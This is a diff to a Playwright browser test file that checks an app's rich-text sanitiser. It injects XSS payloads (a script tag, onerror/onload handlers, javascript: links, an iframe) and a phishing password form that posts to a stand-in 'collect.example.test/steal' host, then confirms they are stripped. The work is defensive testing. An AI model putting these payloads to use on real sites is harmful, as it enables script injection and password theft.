@@ -1,27 +1,33 @@
 // Shared components in Chromium, where the rich-text sanitiser runs on a real DOM.
 import { describe, expect, it } from 'vitest'
-import { openApp, useBrowser } from './browser'
+import type { Page } from 'playwright-core'
+import { appUrl, openApp, useBrowser } from './browser'
 
 useBrowser()
 
 const poll = <T>(read: () => T | Promise<T>) => expect.poll(read, { timeout: 5000 })
 
+/** Opens an encyclopedia article whose text is `html` (the article shows whatever the service sends). */
+async function openArticle(page: Page, html: string) {
+  await page.route('**/api/ym/index/categoryBaike**', async (route) => {
+    const response = await route.fetch()
+    await route.fulfill({ response, json: { ...(await response.json()), data: html } })
+  })
+  await page.locator('.home-main-menu .option-item', { hasText: '医美百科' }).click()
+  await page.locator('[data-route="/pages/index/material"] [data-test="leaf"]').first().click()
+  return page.locator('[data-route="/pages/index/baike"] .html-view')
+}
+
 describe('html-view', () => {
   it('keeps the service\'s tag styles and pictures, and drops scripts, handlers, javascript: links and frames', async () => {
     const page = await openApp()
     const picture = 'data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 width=%22100%22 height=%2240%22/%3E'
-    const html =
+    const view = await openArticle(
+      page,
       '<h3 style="color: rgb(255, 0, 0); text-align: center">标题</h3><p style="color: rgb(0, 0, 255)">正文<b>加粗</b></p>' +
-      `<script>window.__ran = 1</script><img src="${picture}" onerror="window.__ran = 2" onload="window.__ran = 3">` +
-      '<a href="javascript:window.__ran = 4">链接</a><iframe src="about:blank"></iframe>'
-    // The encyclopedia article shows whatever the service sends; this one is ours.
-    await page.route('**/api/ym/index/categoryBaike**', async (route) => {
-      const response = await route.fetch()
-      await route.fulfill({ response, json: { ...(await response.json()), data: html } })
-    })
-    await page.locator('.home-main-menu .option-item', { hasText: '医美百科' }).click()
-    await page.locator('[data-route="/pages/index/material"] [data-test="leaf"]').first().click()
-    const view = page.locator('[data-route="/pages/index/baike"] .html-view')
+        `<script>window.__ran = 1</script><img src="${picture}" onerror="window.__ran = 2" onload="window.__ran = 3">` +
+        '<a href="javascript:window.__ran = 4">链接</a><iframe src="about:blank"></iframe><ul><li>第一条</li></ul>',
+    )
     await poll(() => view.locator('img').count()).toBe(1)
 
     const shown = await view.evaluate((root) => {
@@ -33,6 +39,7 @@ describe('html-view', () => {
         img: [img.getAttribute('src'), img.getAttribute('loading'), img.getAttributeNames().filter((n) => n.startsWith('on'))],
         link: root.querySelector('a')!.getAttribute('href'),
         blocked: root.querySelectorAll('script, iframe').length,
+        bullet: [style('ul').listStyleType, parseFloat(style('ul').paddingLeft) > 0],
       }
     })
     expect(shown).toEqual({
@@ -41,7 +48,46 @@ describe('html-view', () => {
       img: [picture, 'lazy', []],
       link: null,
       blocked: 0,
+      bullet: ['disc', true],
     })
     expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
+  })
+
+  it('keeps the app when the text carries a password form, a link and a box over the screen', async () => {
+    const page = await openApp()
+    const posted: string[] = []
+    page.context().on('request', (request) => {
+      if (new URL(request.url()).hostname === 'collect.example.test') posted.push(request.url())
+    })
+    await page.context().route('https://site.example.test/**', (route) =>
+      route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p>外站</p>' }),
+    )
+    const view = await openArticle(
+      page,
+      '<form action="https://collect.example.test/steal" method="post"><p>请输入密码</p>' +
+        '<input type="password" name="pw"><input type="submit" value="提交"></form>' +
+        '<p><a href="https://site.example.test/page" target="_top">外站链接</a></p>' +
+        '<div style="position: fixed; inset: 0; z-index: 99999; background: rgba(255, 0, 0, 0.8)">盖住</div>',
+    )
+    await poll(() => view.textContent()).toContain('请输入密码')
+
+    // Where the password field stood there is nothing to type into, and Enter posts nothing.
+    expect(await view.locator('form, input').count()).toBe(0)
+    await view.getByText('请输入密码').click()
+    await page.keyboard.press('Enter')
+
+    const [opened] = await Promise.all([page.context().waitForEvent('page', { timeout: 5000 }), view.getByText('外站链接').click({ timeout: 5000 })])
+    await opened.waitForLoadState()
+    expect(await opened.locator('p').textContent()).toBe('外站')
+    expect(await opened.evaluate(() => [window.opener, document.referrer])).toEqual([null, ''])
+    await opened.close()
+    expect(page.url().startsWith(appUrl())).toBe(true)
+    expect(await page.locator('[data-route="/pages/index/baike"]').isVisible()).toBe(true)
+
+    // The box lies in the text, so the back control is the one a tap reaches.
+    await page.locator('[data-route="/pages/index/baike"] .title-back').click({ timeout: 3000 })
+    await poll(() => page.locator('[data-route="/pages/index/baike"]').count()).toBe(0)
+    expect(await page.locator('[data-route="/pages/index/material"]').isVisible()).toBe(true)
+    expect(posted).toEqual([])
   })
 })
